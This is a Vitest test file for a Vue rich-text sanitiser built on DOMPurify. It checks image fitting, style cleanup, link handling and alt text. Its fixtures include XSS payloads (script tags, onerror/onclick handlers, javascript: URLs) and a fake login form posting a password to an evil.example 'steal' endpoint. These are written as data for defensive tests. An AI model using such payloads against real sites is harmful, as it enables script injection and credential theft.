// @vitest-environment jsdom
// DOMPurify runs in real browsers and jsdom; happy-dom parses HTML in ways it does not support.
import { describe, expect, it, vi } from 'vitest'
import { computed } from 'vue'
import { formatRichText } from './richText'

const FIT = 'max-width:100%;height:auto;display:inline-block;'

/** The pictures of the result, as the screen's DOM will hold them. */
function pictures(html: string) {
  const box = document.createElement('div')
  box.innerHTML = html
  return [...box.querySelectorAll('img')]
}

describe('formatRichText', () => {
  it.each([
    ['double quotes', '<img src="/a.png" style="width:800px" width="800" height="600">'],
    ['single quotes', "<IMG src='/a.png' STYLE='width:800px' WIDTH='800' Height='600'>"],
    ['no quotes', '<img src=/a.png width=800 height=600>'],
  ])('fits pictures to the screen with attributes in %s', (_name, html) => {
    const [img] = pictures(formatRichText(html))
    expect(img.getAttribute('src')).toBe('/a.png')
    expect(img.getAttribute('style')).toBe(FIT)
    expect(img.hasAttribute('width')).toBe(false)
    expect(img.hasAttribute('height')).toBe(false)
  })

  it.each([
    // style, fitted
    ['border-width:2px;max-width:50%', 'border-width:2px;max-width:50%;'],
    ['min-width:10px;width:750px', 'min-width:10px;max-width:100%;'],
    ['WIDTH : 750px', 'max-width:100%;'],
    ['color:red;width:20em', 'color:red;max-width:100%;'],
    ['line-width-x:1', 'line-width-x:1;'],
  ])('fits only `width` itself: %s', (style, fitted) => {
    expect(formatRichText(`<p style="${style}">文字</p>`)).toBe(`<p style="${fitted}">文字</p>`)
  })

  it('turns widths of other elements into a cap at the screen width', () => {
    const out = formatRichText('<p style="width:750px;color:red;">文字</p>')
    expect(out).toBe('<p style="max-width:100%;color:red;">文字</p>')
  })

  it.each([
    ['a script', '<p>规则</p><script>alert(1)</script>', /script|alert/i],
    ['an onerror attribute', '<img src="x" onerror="alert(1)">', /onerror|alert/i],
    ['an onclick attribute', '<a href="/x" onclick="steal()">看</a>', /onclick|steal/i],
    ['a javascript: address', '<a href="javascript:alert(1)">看</a>', /javascript/i],
    ['an iframe', '<iframe src="https://evil.example"></iframe>', /iframe/i],
    ['a style sheet', '<style>body{display:none}</style><p>规则</p>', /style|display/i],
    [
      'a form with a password field',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
      /form|input|password|button|evil/i,
    ],
    [
      'a select and a text area',
      '<select><option>1</option></select><textarea>x</textarea>',
      /select|option|textarea/i,
    ],
    [
      'a fixed layer over the page',
      '<div style="position:fixed;inset:0;z-index:99999">x</div>',
      /position|inset|z-index/i,
    ],
    ['offsets and layers', '<p style="top:0;left:-9px;Z-Index: 3;color:red">x</p>', /top|left|z-index/i],
    [
      'outside pictures in styles',
      '<p style="background:url(https://evil.example/t.png);color:red">x</p>',
      /url|evil/i,
    ],
  ])('removes %s', (_name, html, banned) => {
    expect(formatRichText(html)).not.toMatch(banned)
  })

  it('keeps the harmless part of a style', () => {
    expect(formatRichText('<p style="position:absolute;color:red;font-size:14px">文字</p>')).toBe(
      '<p style="color:red;font-size:14px;">文字</p>',
    )
  })

  it.each([
    ['a web address', 'https://shop.example/a', 'https://shop.example/a'],
    ['a page path, trimmed', ' /pagesA/user/userbox ', '/pagesA/user/userbox'],
    ['a javascript: address', 'javascript:alert(1)', null],
  ])('keeps %s of a link out of its href, for the link opener', (_name, href, kept) => {
    const box = document.createElement('div')
    box.innerHTML = formatRichText(`<a href="${href}" target="_top">看</a>`)
    const link = box.querySelector('a')!
    expect(link.hasAttribute('href')).toBe(false)
    expect(link.hasAttribute('target')).toBe(false)
    expect(link.getAttribute('data-link')).toBe(kept)
    // a link it can follow is a Tab stop; one it cannot is plain text
    expect(link.getAttribute('tabindex')).toBe(kept === null ? null : '0')
  })

  it.each([
    ['no text', '<img src="/a.png">', ''],
    ['its own text', '<img src="/a.png" alt="奖品图">', '奖品图'],
  ])('gives a picture with %s the alt text a screen reader needs', (_name, html, alt) => {
    expect(pictures(formatRichText(html))[0].getAttribute('alt')).toBe(alt)
  })

  it('keeps ordinary article markup', () => {
    expect(formatRichText('<h3>说明</h3><p><b>1.</b> 每日签到</p>')).toBe(
      '<h3>说明</h3><p><b>1.</b> 每日签到</p>',
    )
  })

  it.each([[''], [undefined], [null]])('gives an empty text for %j', (html) => {
    expect(formatRichText(html)).toBe('')
  })
})

describe('the sanitiser, fetched at the first text formatted', () => {
  it('formats nothing before it is there, and a computed text follows once it came', async () => {
    vi.resetModules()
    const fresh = await import('./richText')
    const text = computed(() => fresh.formatRichText('<p onclick="steal()">规则</p>'))
    expect(text.value).toBe('')
    await fresh.loadRichText()
    expect(text.value).toBe('<p>规则</p>')
  })
})
